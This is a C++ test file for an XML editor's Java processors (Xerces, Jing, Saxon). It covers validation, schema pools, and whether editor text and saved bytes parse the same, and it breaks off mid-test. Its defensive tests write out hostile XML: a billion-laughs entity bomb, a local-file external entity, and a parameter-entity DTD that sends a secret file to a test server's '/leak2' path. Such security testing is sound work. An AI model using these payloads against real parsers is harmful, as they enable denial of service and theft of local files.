// The Java processors on real documents in a temporary folder: Xerces for
// well-formedness, DTDs and XML Schemas (includes, imports, catalogs, pools
// on two threads), Jing for Relax NG in both syntaxes, Saxon-HE for trees,
// XPath, XSLT and locations, and the hostile documents that must end in
// error records.
#include <gtest/gtest.h>

#include <atomic>
#include <chrono>
#include <condition_variable>
#include <filesystem>
#include <fstream>
#include <memory>
#include <mutex>
#include <thread>

#include <arpa/inet.h>
#include <netinet/in.h>
#include <sys/socket.h>
#include <unistd.h>

#include "Markup/EditorRewindableInputStream_y.h"
#include "Markup/MarkupDocument_xT.h"
#include "Platform/Jvm/JavaVM_y.h"
#include "Support/DocumentFolder.h"
#include "Support/LoopbackListener.h"
#include "Support/PathHTTPServer.h"
#include "Support/TempFolder.h"
#include "System/Utf_y.h"
#include "System/XYZ30_y.h"
#include "Text/Streams_y.h"
#include "XML/Filetype_y.h"
#include "XML/InternetProtocol_y.h"
#include "XML/XMLDOMHelper_y.h"
#include "XMLProcessor/JavaBridge_y.h"
#include "XMLProcessor/JavaProcessors_y.h"
#include "XMLProcessor/JavaXMLDOMClasses_y.h"
#include "XMLProcessor/JavaXMLDOMLists_y.h"
#include "XMLProcessor/Jvm/JavaTestSupport.h"
#include "XMLProcessor/Redirector_y.h"
#include "XMLProcessor/UnaskedReads_y.h"

namespace {

std::string JavaProcessorsU8(StringView S) { return CharToUTF8Lenient(S); }
String JavaProcessorsU(const std::string& S) { return UTF8ToCharStrict(S); }

class JavaProcessorsTest : public ::testing::Test {
 protected:
  String Put(const std::string& Name, const std::string& Text) {
    std::filesystem::create_directories((Dir / Name).parent_path());
    std::ofstream(Dir / Name, std::ios::binary) << Text;
    return URL(Name);
  }
  String URL(const std::string& Name) { return JavaProcessorsU("file://" + (Dir / Name).string()); }
  Ref<IyXMLInputData> Input(const std::string& Name, const std::string& Text) {
    return New<CyXMLInputDataFromURL>(New<CyURL>(Put(Name, Text)));
  }
  // A document that says it comes from URL.
  static Ref<IyXMLInputData> Remote(StringView URL, const std::string& Text, TyFiletypeID Kind = idXML) {
    return New<CyXMLInputDataFromRewindableInputStream>(
        New<CyFiletype>(New<CyURL>(URL), true, Kind, false, UTF8Encoding()),
        Ref<IyRewindableInputStream>(New<CyXMLInputDataFromAnsiString>(Text)->OpenRewindableInputStream()));
  }
  TyTempFolder Dir;
};

// ------------------------------------------------------------ Xerces

TEST_F(JavaProcessorsTest, XercesChecksWellFormednessAndReportsWhereItBreaks) {
  auto P = New<CyXerces2XMLProcessor>();
  EXPECT_EQ(JavaProcessorsU8(P->getProcessorInfo()->getName()), "Xerces");
  EXPECT_EQ(JavaProcessorsU8(P->getProcessorInfo()->getNameWithVersion()).rfind("Xerces 2.12", 0), 0u);
  Ref<IyXMLErrs> E;
  EXPECT_TRUE(P->Check(Input("ok.xml", "<a><b/></a>"), E));
  EXPECT_FALSE(E);
  EXPECT_FALSE(P->Check(Input("broken.xml", "<a>\n<b>\n</a>"), E));
  ASSERT_TRUE(E);
  auto Err = E->getXMLErr(0);
  EXPECT_EQ(Err->getSeverity(), errFatal);
  EXPECT_EQ(Err->getLocation()->getLine(), 3);
  EXPECT_EQ(JavaProcessorsU8(Err->getLocation()->getURL()), JavaProcessorsU8(URL("broken.xml")));
  EXPECT_TRUE(Err->getProcessorInfo() == P->getProcessorInfo());
}

TEST_F(JavaProcessorsTest, XercesValidatesAgainstTheDocumentsDTD) {
  Put("a.dtd", "<!ELEMENT a (b+)><!ELEMENT b EMPTY>");
  auto P = New<CyXerces2XMLProcessor>();
  Ref<IyXMLErrs> E;
  EXPECT_TRUE(P->ValidateXMLDocumentAgainstDTD(Input("v.xml", "<!DOCTYPE a SYSTEM 'a.dtd'><a><b/></a>"), E))
      << Reasons(E);
  EXPECT_FALSE(P->ValidateXMLDocumentAgainstDTD(Input("i.xml", "<!DOCTYPE a SYSTEM 'a.dtd'><a><c/></a>"), E));
  EXPECT_NE(Reasons(E).find("\"c\""), std::string::npos) << Reasons(E);
  // Checking loads the DTD for its entities but does not validate.
  EXPECT_TRUE(P->Check(Input("c.xml", "<!DOCTYPE a SYSTEM 'a.dtd'><a><c/></a>"), E)) << Reasons(E);
  // A missing DTD is reported with its path.
  EXPECT_FALSE(P->Check(Input("m.xml", "<!DOCTYPE a SYSTEM 'gone.dtd'><a/>"), E));
  EXPECT_NE(Reasons(E).find((Dir / "gone.dtd").string()), std::string::npos) << Reasons(E);
}

class XMLSchemaTest : public JavaProcessorsTest {
 protected:
  void SetUp() override {
    Put("s/main.xsd",
        "<xs:schema xmlns:xs='http://www.w3.org/2001/XMLSchema' targetNamespace='urn:m' xmlns:m='urn:m' "
        "xmlns:o='urn:o' elementFormDefault='qualified'>"
        "<xs:include schemaLocation='part.xsd'/><xs:import namespace='urn:o'/>"
        "<xs:element name='root'><xs:complexType><xs:sequence><xs:element ref='m:item'/><xs:element ref='o:extra'/>"
        "</xs:sequence></xs:complexType></xs:element></xs:schema>");
    Put("s/part.xsd",
        "<xs:schema xmlns:xs='http://www.w3.org/2001/XMLSchema' targetNamespace='urn:m'>"
        "<xs:element name='item' type='xs:integer'/></xs:schema>");
    // Imported by namespace alone: only the catalogs know where it is.
    Other = Put("elsewhere/other.xsd",
                "<xs:schema xmlns:xs='http://www.w3.org/2001/XMLSchema' targetNamespace='urn:o'>"
                "<xs:element name='extra'/></xs:schema>");
    Catalog = std::make_unique<TyScopedCatalog>(New<TyTestCatalog>(u"", u"", u"urn:o", Other));
    Schemas->setSchemaURLByNamespaceURI(u"urn:m", URL("s/main.xsd"));
  }
  Ref<IyXMLInputData> Instance(const std::string& Name, const std::string& Item) {
    return Input(Name, "<m:root xmlns:m='urn:m' xmlns:o='urn:o'>\n<m:item>" + Item + "</m:item><o:extra/></m:root>");
  }
  String Other;
  std::unique_ptr<TyScopedCatalog> Catalog;
  Ref<CyXMLSchemas> Schemas = New<CyXMLSchemas>();
};

TEST_F(XMLSchemaTest, IncludesAndImportsResolveThroughTheRedirectorAndCatalogs) {
  auto P = New<CyXerces2XMLProcessor>();
  Ref<IyXMLErrs> E;
  auto Read = New<CyURLs>();
  auto Listener = New<CyRedirectorListener>(New<CyFastNativeUIntDictionary>(), Read);
  RedirectorInstance()->getListeners()->Add(Listener);
  EXPECT_TRUE(P->ValidateXMLDocumentAgainstXMLSchemas(Instance("ok.xml", "42"), Schemas, u"", E)) << Reasons(E);
  RedirectorInstance()->getListeners()->Remove(Listener);
  for (const char* Schema : {"s/main.xsd", "s/part.xsd", "elsewhere/other.xsd"})
    EXPECT_TRUE(Read->Find(New<CyURL>(URL(Schema)))) << Schema << " in " << JavaProcessorsU8(Read->getText(u" "));
  EXPECT_FALSE(P->ValidateXMLDocumentAgainstXMLSchemas(Instance("bad.xml", "x"), Schemas, u"ignored", E));
  ASSERT_TRUE(E);
  EXPECT_EQ(E->getXMLErr(0)->getLocation()->getLine(), 2);
  EXPECT_NE(Reasons(E).find("integer"), std::string::npos) << Reasons(E);
}

// A schema on this computer that includes or imports a schema of a server,
// and a DTD with a parameter entity there (no catalog maps them), make no
// request to it.
TEST_F(JavaProcessorsTest, XercesReadsNoServerSchemaForALocalSchema) {
  const int Listener = socket(AF_INET, SOCK_STREAM | SOCK_NONBLOCK | SOCK_CLOEXEC, 0);
  sockaddr_in A{};
  A.sin_family = AF_INET;
  A.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
  ASSERT_EQ(bind(Listener, reinterpret_cast<sockaddr*>(&A), sizeof A), 0);
  listen(Listener, 8);
  socklen_t L = sizeof A;
  getsockname(Listener, reinterpret_cast<sockaddr*>(&A), &L);
  const std::string At = "http://127.0.0.1:" + std::to_string(ntohs(A.sin_port)) + "/";
  const std::string XS = "<xs:schema xmlns:xs='http://www.w3.org/2001/XMLSchema'>";
  Put("n/inc.xsd", XS + "<xs:include schemaLocation='" + At + "inc.xsd'/><xs:element name='root'/></xs:schema>");
  Put("n/imp.xsd",
      XS + "<xs:import namespace='urn:x' schemaLocation='" + At + "imp.xsd'/><xs:element name='root'/></xs:schema>");
  auto P = New<CyXerces2XMLProcessor>();
  for (const char* Schema : {"n/inc.xsd", "n/imp.xsd"}) {
    SCOPED_TRACE(Schema);
    auto Schemas = New<CyXMLSchemas>();
    Schemas->setSchemaURLByNamespaceURI(u"", URL(Schema));
    Ref<IyXMLErrs> E;
    P->ValidateXMLDocumentAgainstXMLSchemas(Input("n/r.xml", "<root/>"), Schemas, u"", E);
    const int C = accept(Listener, nullptr, nullptr);
    EXPECT_LT(C, 0) << "the server was asked";
    if (C >= 0) close(C);
  }
  Put("n/g.dtd", "<!ELEMENT r (#PCDATA)><!ENTITY % remote SYSTEM '" + At + "p.ent'>%remote;");
  Ref<IyXMLErrs> E;
  P->ValidateXMLDocumentAgainstDTD(Input("n/d.xml", "<!DOCTYPE r SYSTEM 'g.dtd'><r/>"), E);
  const int C = accept(Listener, nullptr, nullptr);
  EXPECT_LT(C, 0) << "the server was asked for the DTD's entity";
  if (C >= 0) close(C);
  close(Listener);
}

// Schemas a document names on a server: each list (XML Schema, Relax NG)
// is checked under the grammars' network rule before anything of it is
// opened, for a validation and for a pool, so a local document asks the
// server nothing. A schema that may be read (the document's own server,
// or network fetches allowed) is read, but what it pulls in (its DOCTYPE's
// DTD and that DTD's entities) keeps to its origin: no local file is read,
// and so none reaches the server.
TEST_F(JavaProcessorsTest, SchemasNamedOnAServerAreCheckedFirstAndWhatTheyReadKeepsToTheirOrigin) {
  TyPathHTTPServer Server;
  const String Secret = Put("secret/secret.txt", "S3cret");
  Server.Put("/a.xsd",
             "<!DOCTYPE xs:schema SYSTEM 'b.dtd'><xs:schema xmlns:xs='http://www.w3.org/2001/XMLSchema'>"
             "<xs:element name='r'/></xs:schema>");
  Server.Put("/b.dtd", "<!ENTITY % file SYSTEM '" + JavaProcessorsU8(Secret) +
                           "'><!ENTITY % e \"<!ENTITY &#x25; x SYSTEM '" + Server.URL("/leak2?d=") +
                           "%file;'>\">%e;%x;");
  Server.Put("/a.rng", "<element name='r' xmlns='http://relaxng.org/ns/structure/1.0'><empty/></element>");
  auto Xerces = New<CyXerces2XMLProcessor>();
  auto XSD = New<CyXMLSchemas>();
  XSD->setSchemaURLByNamespaceURI(u"", JavaProcessorsU(Server.URL("/a.xsd")));
  auto RNG = New<CyRelaxNGSchemas>();
  RNG->setSchemaURLByNamespaceURI(u"", JavaProcessorsU(Server.URL("/a.rng")));
  auto Jing = New<CyJingRelaxNG2018XMLProcessor>();

  Ref<IyXMLErrs> E;
  EXPECT_FALSE(Xerces->ValidateXMLDocumentAgainstXMLSchemas(Input("l.xml", "<r/>"), XSD, u"", E));
  EXPECT_NE(Reasons(E).find("is not read"), std::string::npos) << Reasons(E);
  EXPECT_FALSE(Xerces->OpenXMLSchemaPool(Input("l.xml", "<r/>"), XSD, E));
  EXPECT_NE(Reasons(E).find("is not read"), std::string::npos) << Reasons(E);
  EXPECT_FALSE(Jing->OpenRelaxNGSchemaPool(Input("l.xml", "<r/>"), RNG, E));
  EXPECT_NE(Reasons(E).find("is not read"), std::string::npos) << Reasons(E);
  EXPECT_EQ(Server.Requests(), std::vector<std::string>{}) << "a refused schema was fetched";

  // The server's own document reads the schema and its DTD; with network
  // fetches allowed a local document does too. Neither reads the secret.
  Xerces->ValidateXMLDocumentAgainstXMLSchemas(Remote(JavaProcessorsU(Server.URL("/d.xml")), "<r/>"), XSD, u"", E);
  EXPECT_TRUE(Server.Heard("/a.xsd"));
  EXPECT_TRUE(Server.Heard("/b.dtd"));
  SetNetworkGrammarFetches(true);
  Xerces->ValidateXMLDocumentAgainstXMLSchemas(Input("l.xml", "<r/>"), XSD, u"", E);
  SetNetworkGrammarFetches(false);
  EXPECT_TRUE(E) << "the secret was read";
  for (const std::string& R : Server.Requests()) {
    EXPECT_EQ(R.find("S3cret"), std::string::npos) << R;
    EXPECT_EQ(R.find("/leak2"), std::string::npos) << R;
  }
}

// A Relax NG schema's include and externalRef follow the grammars' network
// rule too: a local schema asks no server; one the document's own server
// serves reads nothing of this computer, so no secret reaches the server.
TEST_F(JavaProcessorsTest, RelaxNGModulesFollowTheGrammarRuleAndAServersSchemaReadsNoLocalFile) {
  TyPathHTTPServer Server;
  const String Secret = Put("secret/secret.rng",
                            "<element name='S3cret' xmlns='http://relaxng.org/ns/structure/1.0'>"
                            "<empty/></element>");
  Put("g/inc.rng", "<grammar xmlns='http://relaxng.org/ns/structure/1.0'><include href='" + Server.URL("/i.rng") +
                       "'/><start><element name='r'><externalRef href='" + Server.URL("/e.rng") +
                       "'/></element></start></grammar>");
  Server.Put("/i.rng", "<grammar xmlns='http://relaxng.org/ns/structure/1.0'/>");
  Server.Put("/e.rng", "<element name='e' xmlns='http://relaxng.org/ns/structure/1.0'><empty/></element>");
  Server.Put("/s.rng", "<element name='r' xmlns='http://relaxng.org/ns/structure/1.0'><externalRef href='" +
                           JavaProcessorsU8(Secret) + "'/></element>");
  auto Jing = New<CyJingRelaxNG2018XMLProcessor>();
  auto Local = New<CyRelaxNGSchemas>();
  Local->setSchemaURLByNamespaceURI(u"", URL("g/inc.rng"));
  Ref<IyXMLErrs> E;
  EXPECT_FALSE(Jing->ValidateXMLDocumentAgainstRelaxNGSchemas_MUST_BE_ONE_(Input("g/d.xml", "<r><e/></r>"), Local, E));
  EXPECT_NE(Reasons(E).find("is not read"), std::string::npos) << Reasons(E);
  EXPECT_EQ(Server.Requests(), std::vector<std::string>{}) << "a module was fetched from the server";

  auto Served = New<CyRelaxNGSchemas>();
  Served->setSchemaURLByNamespaceURI(u"", JavaProcessorsU(Server.URL("/s.rng")));
  EXPECT_FALSE(Jing->ValidateXMLDocumentAgainstRelaxNGSchemas_MUST_BE_ONE_(
      Remote(JavaProcessorsU(Server.URL("/d.xml")), "<r><S3cret/></r>"), Served, E));
  EXPECT_TRUE(Server.Heard("/s.rng"));
  EXPECT_EQ(Reasons(E).find("S3cret"), std::string::npos) << "the local schema was read: " << Reasons(E);
}

TEST_F(XMLSchemaTest, PoolsServeOtherThreadsAndOutliveTheirLists) {
  auto P = New<CyXerces2XMLProcessor>();
  Ref<IyXMLErrs> E;
  auto Pool = P->OpenXMLSchemaPool(Instance("first.xml", "1"), Schemas, E);
  ASSERT_TRUE(Pool) << Reasons(E);
  Schemas = nullptr;  // the pool keeps nothing of the list
  bool Valid = false, Invalid = true;
  std::thread T([&] {
    JavaVMInstance()->AttachCurrentThread();
    Ref<IyXMLErrs> TE;
    Valid = P->ValidateXMLDocumentAgainstXMLSchemaPool(Instance("t1.xml", "7"), Pool, u"", TE);
    Invalid = P->ValidateXMLDocumentAgainstXMLSchemaPool(Instance("t2.xml", "seven"), Pool, u"", TE);
    JavaVMInstance()->DetachCurrentThread();
  });
  EXPECT_TRUE(P->ValidateXMLDocumentAgainstXMLSchemaPool(Instance("m1.xml", "8"), Pool, u"", E)) << Reasons(E);
  T.join();
  EXPECT_TRUE(Valid);
  EXPECT_FALSE(Invalid);

  auto Broken = New<CyXMLSchemas>();
  Broken->setSchemaURLByNamespaceURI(u"urn:m", Put("s/broken.xsd",
                                                   "<xs:schema xmlns:xs='http://www.w3.org/2001/"
                                                   "XMLSchema'><xs:element/></xs:schema>"));
  EXPECT_FALSE(P->OpenXMLSchemaPool(Instance("b.xml", "1"), Broken, E));
  EXPECT_TRUE(E);
}

// ------------------------------------------------------------- Jing

TEST_F(JavaProcessorsTest, JingValidatesRelaxNGInBothSyntaxes) {
  auto NG = New<CyRelaxNGSchemas>();
  NG->setSchemaURLByNamespaceURI(u"", Put("a.rng",
                                          "<element name='a' xmlns='http://relaxng.org/ns/structure/1.0'>"
                                          "<oneOrMore><element name='b'><empty/></element></oneOrMore>"
                                          "</element>"));
  auto NC = New<CyRelaxNCSchemas>();
  NC->setSchemaURLByNamespaceURI(u"", Put("a.rnc", "element a { element b { empty }+ }"));
  auto PG = New<CyJingRelaxNG2018XMLProcessor>();
  auto PC = New<CyJingRelaxNC2018XMLProcessor>();
  EXPECT_EQ(JavaProcessorsU8(PG->getProcessorInfo()->getName()), "Jing");
  Ref<IyXMLErrs> E;
  EXPECT_TRUE(PG->ValidateXMLDocumentAgainstRelaxNGSchemas_MUST_BE_ONE_(Input("g.xml", "<a><b/></a>"), NG, E))
      << Reasons(E);
  EXPECT_FALSE(PG->ValidateXMLDocumentAgainstRelaxNGSchemas_MUST_BE_ONE_(Input("h.xml", "<a><c/></a>"), NG, E));
  EXPECT_NE(Reasons(E).find("\"c\""), std::string::npos) << Reasons(E);
  EXPECT_TRUE(PC->ValidateXMLDocumentAgainstRelaxNCSchemas_MUST_BE_ONE_(Input("c.xml", "<a><b/><b/></a>"), NC, E))
      << Reasons(E);
  EXPECT_FALSE(PC->ValidateXMLDocumentAgainstRelaxNCSchemas_MUST_BE_ONE_(Input("d.xml", "<a/>"), NC, E));

  auto Pool = PC->OpenRelaxNCSchemaPool(Input("p.xml", "<a/>"), NC, E);
  ASSERT_TRUE(Pool) << Reasons(E);
  EXPECT_TRUE(PC->ValidateXMLDocumentAgainstRelaxNCSchemaPool(Input("q.xml", "<a><b/></a>"), Pool, E));

  NC->setSchemaURLByNamespaceURI(u"urn:second", URL("a.rnc"));
  try {
    PC->ValidateXMLDocument_NO_POOL_(Input("x.xml", "<a/>"), u"", NC, nullptr, nullptr, E);
    FAIL();
  } catch (const QuillException& X) {
    EXPECT_EQ(X.Message(), u"INTERNAL ERROR: RelaxNCSchemas.Count <> 1");
  }
  // A schema that cannot be compiled is an error of the call.
  auto Bad = New<CyRelaxNCSchemas>();
  Bad->setSchemaURLByNamespaceURI(u"", Put("bad.rnc", "element a { "));
  EXPECT_FALSE(PC->ValidateXMLDocumentAgainstRelaxNCSchemas_MUST_BE_ONE_(Input("y.xml", "<a/>"), Bad, E));
  EXPECT_TRUE(E);
}

// A local document's Relax NG schema on a server (no catalog maps it) is
// not read, in either syntax: the validation fails with the refusal and the
// server is never asked.
TEST_F(JavaProcessorsTest, JingReadsNoServerSchemaForALocalDocument) {
  TyLoopbackListener Server;
  const String NGURL = JavaProcessorsU(Server.URL("/a.rng")), NCURL = JavaProcessorsU(Server.URL("/a.rnc"));
  auto NG = New<CyRelaxNGSchemas>();
  NG->setSchemaURLByNamespaceURI(u"", NGURL);
  auto NC = New<CyRelaxNCSchemas>();
  NC->setSchemaURLByNamespaceURI(u"", NCURL);
  Ref<IyXMLErrs> NGErrs, NCErrs;
  EXPECT_FALSE(New<CyJingRelaxNG2018XMLProcessor>()->ValidateXMLDocumentAgainstRelaxNGSchemas_MUST_BE_ONE_(
      Input("g.xml", "<a/>"), NG, NGErrs));
  EXPECT_FALSE(New<CyJingRelaxNC2018XMLProcessor>()->ValidateXMLDocumentAgainstRelaxNCSchemas_MUST_BE_ONE_(
      Input("c.xml", "<a/>"), NC, NCErrs));
  const struct {
    const Ref<IyXMLErrs>& Errs;
    const String& URL;
  } Cases[] = {{NGErrs, NGURL}, {NCErrs, NCURL}};
  for (const auto& C : Cases)
    EXPECT_NE(Reasons(C.Errs).find(JavaProcessorsU8(NetworkGrammarFetchRefused(C.URL))), std::string::npos)
        << Reasons(C.Errs);
  EXPECT_FALSE(Server.Knocked()) << "the server was asked for a schema";
}

// ------------------------------------------------------------ hostile

TEST_F(JavaProcessorsTest, HostileDocumentsEndInErrorRecords) {
  auto P = New<CyXerces2XMLProcessor>();
  Ref<IyXMLErrs> E;
  std::string Laughs = "<!DOCTYPE l [<!ENTITY l0 'ha'>";
  for (int I = 1; I <= 12; ++I) {
    Laughs += "<!ENTITY l" + std::to_string(I) + " '";
    for (int J = 0; J < 10; ++J) Laughs += "&l" + std::to_string(I - 1) + ";";
    Laughs += "'>";
  }
  Laughs += "]><l>&l12;</l>";
  EXPECT_FALSE(P->Check(Input("laughs.xml", Laughs), E));
  EXPECT_NE(Reasons(E).find("entity"), std::string::npos) << Reasons(E);

  // A document from a server never reads a local file through an entity.
  const std::string Secret = "secret-" + std::to_string(::getpid());
  const String SecretURL = Put("secret.txt", Secret);
  const std::string Doc = "<!DOCTYPE d [<!ENTITY s SYSTEM '" + JavaProcessorsU8(SecretURL) + "'>]><d>&s;</d>";
  EXPECT_FALSE(P->Check(Remote(u"http://example.invalid/d.xml", Doc), E));
  EXPECT_EQ(Reasons(E).find(Secret), std::string::npos);
  // The same document on the local disk reads it.
  EXPECT_TRUE(P->Check(Input("local.xml", Doc), E)) << Reasons(E);

  // A stream that fails half-way (a stopped run) is an error, not a crash,
  // and the failed call still releases the stream it lent Java.
  Ref<IyRewindableInputStream> Stream = New<TyFailingRewindable>();
  const int32_t Before = References(Stream);
  auto Failing = New<CyXMLInputDataFromRewindableInputStream>(
      New<CyFiletype>(New<CyURL>(URL("f.xml")), true, idXML, false, UTF8Encoding()), Stream);
  EXPECT_FALSE(P->Check(Failing, E));
  EXPECT_NE(Reasons(E).find("cannot be read"), std::string::npos) << Reasons(E);
  EXPECT_EQ(References(Stream), Before + 1);  // the input data's own
}

// A stream that stops its worker's run half-way (as the editor's stream
// does when an edit makes the run stale) ends the call with the stop: no
// error record that the run could mistake for the document's, and the
// stream lent to Java is released. The same failure with no run behind it
// stays an unreadable document (above).
TEST_F(JavaProcessorsTest, AStopInTheReadEndsTheCallWithTheStop) {
  class TyStoppingRewindable final : public CyObject, public virtual IyRewindableInputStream {
   public:
    Int64 Read(void* P, Int64 Count) override {
      if (_Given) {
        CyXYZ30::Stop();
        throw QuillException(u"The text changed while it was read.");
      }
      _Given = true;
      const Int64 N = std::min<Int64>(Count, 4);
      std::memcpy(P, "<r>\n", size_t(N));
      return N;
    }
    void Rewind() override { _Given = false; }

   private:
    bool _Given = false;
  };
  auto P = New<CyXerces2XMLProcessor>();
  Ref<IyRewindableInputStream> Stream = New<TyStoppingRewindable>();
  const int32_t Before = References(Stream);
  auto Stopping = New<CyXMLInputDataFromRewindableInputStream>(
      New<CyFiletype>(New<CyURL>(URL("s.xml")), true, idXML, false, UTF8Encoding()), Stream);
  bool Stopped = false;
  Ref<IyXMLErrs> E;
  std::thread([&] {
    JavaVMInstance()->AttachCurrentThread();
    const TyXYZ30ThreadID ID = CyXYZ30::Add();
    CyXYZ30::Start(ID);
    try {
      P->Check(Stopping, E);
    } catch (const CyXYZ30StoppedException&) {
      Stopped = true;
    }
    CyXYZ30::Remove(ID);
    JavaVMInstance()->DetachCurrentThread();
  }).join();
  EXPECT_TRUE(Stopped);
  EXPECT_FALSE(E) << Reasons(E);
  EXPECT_EQ(References(Stream), Before + 1);  // the input data's own
}

// ------------------------------------------------------------- Saxon

class SaxonTest : public JavaProcessorsTest {
 protected:
  Ref<IyXOMInputTree> Tree(const std::string& Text) {
    Ref<IyXMLErrs> E;
    auto T = New<CySaxonHE12XOMProcessor>()->OpenXOMInputTreeFromXMLInputData(Input("t.xml", Text), E);
    EXPECT_TRUE(T) << Reasons(E);
    return T;
  }
  static String Items(const Ref<IXMLDOMXPathList>& L) {
    String R;
    for (Integer I = 0; L && I < L->getLength(); ++I) R += (I ? u"|" : u"") + L->getItemText(I);
    return R;
  }
};

// Closes the Java streams this thread opened outside a processor call.
void CloseJavaStreams() {
  auto Env = NewJavaEnv();
  auto C = Env->FindClass(u"TavrixStreams");
  Env->CallStaticVoidMethodA(C, Env->GetStaticMethodID(C, "closeAll", "()V"), nullptr);
}

// Each error of a list with its place; "" for nil.
std::string Placed(const Ref<IyXMLErrs>& E) {
  std::string R;
  for (Integer I = 0; E && I < E->getCount(); ++I) {
    const Ref<IyXMLErr> Err = E->getXMLErr(I);
    const Ref<IyXMLLocation> L = Err->getLocation();
    R += JavaProcessorsU8(Err->getReason()) + " @" +
         (L ? std::to_string(L->getLine()) + ":" + std::to_string(L->getLinepos()) : std::string("-")) + "\n";
  }
  return R;
}

// Every node below Node with its value and recorded position, in document
// order.
std::string Nodes(const Ref<IXMLDOMNode>& Node) {
  const auto Pint = QueryOrRaise<IyJavaXMLDOMNode>(Node)->getXMLMoodyPint();
  std::string R = JavaProcessorsU8(Node->Get_nodeName()) + "=" +
                  JavaProcessorsU8(DOMVariantToStr(Node->Get_nodeValue())) + "@" +
                  (Pint ? JavaProcessorsU8(Pint->getToStr()) : std::string("nil")) + "\n";
  if (const auto A = Node->Get_attributes())
    for (Integer I = 0; I < A->Get_length(); ++I) R += Nodes(A->Get_item(I));
  for (auto C = Node->Get_firstChild(); C; C = C->Get_nextSibling()) R += Nodes(C);
  return R;
}

// A stream's bytes alone: what a Java parser reads of an editor's text
// when it does not take its units.
class TyBytesOnly final : public CyObject, public virtual IyRewindableInputStream {
 public:
  explicit TyBytesOnly(const Ref<IyRewindableInputStream>& S) : _S(S) {}
  Int64 Read(void* P, Int64 Count) override { return _S->Read(P, Count); }
  void Rewind() override { _S->Rewind(); }

 private:
  Ref<IyRewindableInputStream> _S;
};

// An open editor's UTF-8 text reaches the Java parsers as its UTF-16 units,
// which nothing encodes or decodes on the way; each parser must answer as
// it answers for the stream's bytes, which a save writes: the same tree
// with the same positions, the same errors at the same places.
TEST_F(SaxonTest, AnEditorsTextParsesAsTheBytesOfItsSave) {
  struct TyCase {
    const char* Name;
    String Text, NL;
    bool BOM;
  };
  String Long = u"<r>";
  for (int I = 0; I < 25000; ++I) Long += u"\n<l a=\"\u00e9\">\U0001F600 x</l>";
  const TyCase Cases[] = {
      {"non-ASCII, a pair, markup of every kind",
       u"<?xml version=\"1.0\"?>\n<!DOCTYPE a [<!ENTITY e \"\u00e9\">]>\n<a x=\"\u4e2d\">\U0001F600<b>&e;</b><!--c-->"
       u"<![CDATA[<c>]]><?p d?>\n</a>",
       u"\n", false},
      {"an error after pairs on a CR LF line", u"<a>\n\U0001F600\U0001F600<b></a>", u"\r\n", false},
      {"another encoding declared", u"<?xml version=\"1.0\" encoding=\"ISO-8859-1\"?>\n<a>\u00e9\u4e2d</a>", u"\n",
       false},
      {"an unknown encoding declared", u"<?xml version=\"1.0\" encoding=\"x-none\"?><a/>", u"\n", false},
      {"a mark character first", u"\uFEFF<a/>", u"\n", false},
      {"a mark character first after the mark", u"\uFEFF<a/>", u"\n", true},
      {"two mark characters first", u"\uFEFF\uFEFF<a/>", u"\n", false},
      {"a mark character elsewhere", u"<a>\uFEFF</a>", u"\n", true},
      {"a character XML refuses", u"<a>\n x\u0001</a>", u"\n", false},
      {"an error in the third block of lines", Long + u"\n<l></r>", u"\n", false},
      {"a lone surrogate", String(u"<a>") + Char(0xDC00) + u"</a>", u"\n", false},
      {"no text", u"", u"\n", true},
  };
  for (const TyCase& C : Cases) {
    SCOPED_TRACE(C.Name);
    const Ref<IxMarkupDocument> D = New<TxMarkupDocument>();
    ASSERT_TRUE(D->LoadText__PARALLEL__(nullptr, false, C.Text));
    D->setNL(C.NL);
    const Ref<IyFiletype> F = New<CyFiletype>(New<CyURL>(URL("editor.xml")), false, idXML, C.BOM, UTF8Encoding());
    D->setFiletype(F);
    const Ref<IyRewindableInputStream> Worker = New<CyEditorRewindableInputStream__THREAD_SAFE__>(D);
    const Ref<IyXMLInputData> Bytes = New<CyXMLInputDataFromRewindableInputStream>(
        F, New<TyBytesOnly>(New<CyEditorRewindableInputStream__THREAD_SAFE__>(D)));
    ASSERT_TRUE(QueryOrRaise<IyUnitsInputStream>(Worker)->getReadsUnits());
    const Ref<IyXMLInputData> Units = New<CyXMLInputDataFromRewindableInputStream>(F, Worker);
    // The outline's tree (the JDK's parser), Saxon's tree (Xerces) and
    // Xerces' check.
    auto Outline = [](const Ref<IyXMLInputData>& In) {
      Ref<IyXMLErrs> E;
      const Ref<IXMLDOMDocument2> Doc = New<CySaxonHE12XOMProcessor>()->OpenXMLDOMDocument(In, E);
      return (Doc ? Nodes(Doc) : std::string("no tree\n")) + Placed(E);
    };
    auto Tree = [](const Ref<IyXMLInputData>& In) {
      Ref<IyXMLErrs> E;
      const bool Made = New<CySaxonHE12XOMProcessor>()->OpenXOMInputTreeFromXMLInputData(In, E) != nullptr;
      return (Made ? std::string("tree\n") : std::string("no tree\n")) + Placed(E);
    };
    auto Check = [](const Ref<IyXMLInputData>& In) {
      Ref<IyXMLErrs> E;
      return (New<CyXerces2XMLProcessor>()->Check(In, E) ? std::string("well-formed\n") : std::string("not\n")) +
             Placed(E);
    };
    // The units go as a character stream, the bytes as a byte stream.
    auto Streams = [](const Ref<IyXMLInputData>& In) {
      auto Env = NewJavaEnv();
      auto Data = TavrixXMLInputDataFactoryInstance()->CreateJavaTavrixXMLInputData__REDIRECTED__(In);
      auto Source = Env->CallObjectMethodA(
          Data, Env->GetMethodID(Env->GetObjectClass(Data), "toInputSource", "()Lorg/xml/sax/InputSource;"), nullptr);
      auto Has = [&](const char* Getter, const char* Type) {
        return Env->CallObjectMethodA(Source, Env->GetMethodID(Env->GetObjectClass(Source), Getter, Type), nullptr)
                   ->getID() != nullptr;
      };
      const std::string R = std::string(Has("getCharacterStream", "()Ljava/io/Reader;") ? "characters" : "") +
                            (Has("getByteStream", "()Ljava/io/InputStream;") ? "bytes" : "");
      CloseJavaStreams();
      return R;
    };
    EXPECT_EQ(Streams(Units), "characters");
    EXPECT_EQ(Streams(Bytes), "bytes");
    const std::string Expected = Outline(Bytes);
    EXPECT_EQ(Outline(Units), Expected);
    EXPECT_EQ(Tree(Units), Tree(Bytes));
    EXPECT_EQ(Check(Units), Check(Bytes));
    // Read twice: each call takes the stream from its start.
    EXPECT_EQ(Outline(Units), Expected) << "again";
  }
}

// A worker's parse of an editor's text that changed after the pass took it
// ends with the stop, reporting nothing, and releases the stream.
TEST_F(SaxonTest, AStaleEditorTextStopsTheParseThatReadsItsUnits) {
  String Text = u"<r>";
  for (int I = 0; I < 25000; ++I) Text += u"\n<l>\u00e9</l>";
